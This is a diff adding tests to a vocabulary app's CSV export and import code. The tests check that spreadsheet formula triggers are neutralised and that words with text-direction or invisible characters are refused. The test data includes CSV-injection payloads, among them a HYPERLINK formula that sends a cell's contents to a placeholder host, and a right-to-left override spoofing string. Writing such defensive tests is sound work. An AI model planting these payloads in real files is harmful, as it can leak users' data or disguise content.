@@ -56,6 +56,24 @@ describe('export formats', () => {
     expect(splitItems(cell)).toEqual(items);
   });
 
+  // Every formula trigger, in the headword and in a list's first item, with and without quotes already in front.
+  it.each(['=1+1', '+1', '-1', '@SUM(A1)', '\tcmd', '\rcmd', "'=1+1", "''@x", '=HYPERLINK("http://x/?"&A1,"c")'])(
+    'writes %j so no spreadsheet runs it, and reads it back exactly',
+    (text) => {
+      const original = word(text, [text, 'plain'], { synonyms: [text] });
+      const csv = wordsToCsv([original]);
+      const cells = parseCsv(csv)[1]!;
+      for (const cell of [cells[0]!, cells[1]!, cells[3]!]) expect(cell.startsWith("'")).toBe(true);
+      expect(maps(read(csv).words)).toEqual(maps([original]));
+    },
+  );
+
+  it("leaves cells without a trigger as they are, a leading ' included", () => {
+    const original = word("'quoted", ["it's", "'"], { synonyms: ['a=b', 'x-y'] });
+    expect(wordsToCsv([original])).toBe("word,meanings,sentences,synonyms,antonyms,tenses\r\n'quoted,it's | ',,a=b | x-y,,\r\n");
+    expect(maps(read(wordsToCsv([original])).words)).toEqual(maps([original]));
+  });
+
   it('reads lists typed by hand with or without spaces around the pipes', () => {
     expect(splitItems('a|b |  c')).toEqual(['a', 'b', ' c']);
   });
@@ -119,6 +137,7 @@ describe('planning an import', () => {
     word('x'.repeat(1501)),
     word('y'.repeat(101)),
     word('many', Array.from({ length: 51 }, (_, i) => `m${i}`)),
+    word('ltr\u202eevil\u200btxt', ['spoof']),
     word('fresh', ['two']),
     word('Run'),
   ];
@@ -133,10 +152,14 @@ describe('planning an import', () => {
     ]);
     expect(plan.existing.map((w) => w.word)).toEqual(['run']);
     expect(plan.repeated).toBe(1);
-    expect(plan.refused.map((r) => r.word.slice(0, 8))).toEqual(['a/b', '', '..', '__init__', 'xxxxxxxx', 'yyyyyyyy', 'many']);
+    expect(plan.refused.map((r) => r.word.slice(0, 8))).toEqual(['a/b', '', '..', '__init__', 'xxxxxxxx', 'yyyyyyyy', 'many', 'ltr\u202eevil']);
     expect(plan.refused[0]!.reason).toBe('a word cannot contain "/"');
     // The database's size limits refuse as well, so nothing is sent that the rules would turn away.
-    expect(plan.refused.slice(5).map((r) => r.reason)).toEqual(['The word is too long (at most 100 characters).', 'A list can hold at most 50 entries.']);
+    expect(plan.refused.slice(5).map((r) => r.reason)).toEqual([
+      'The word is too long (at most 100 characters).',
+      'A list can hold at most 50 entries.',
+      'The word cannot contain control, text-direction or invisible characters.',
+    ]);
   });
 
   it.each([
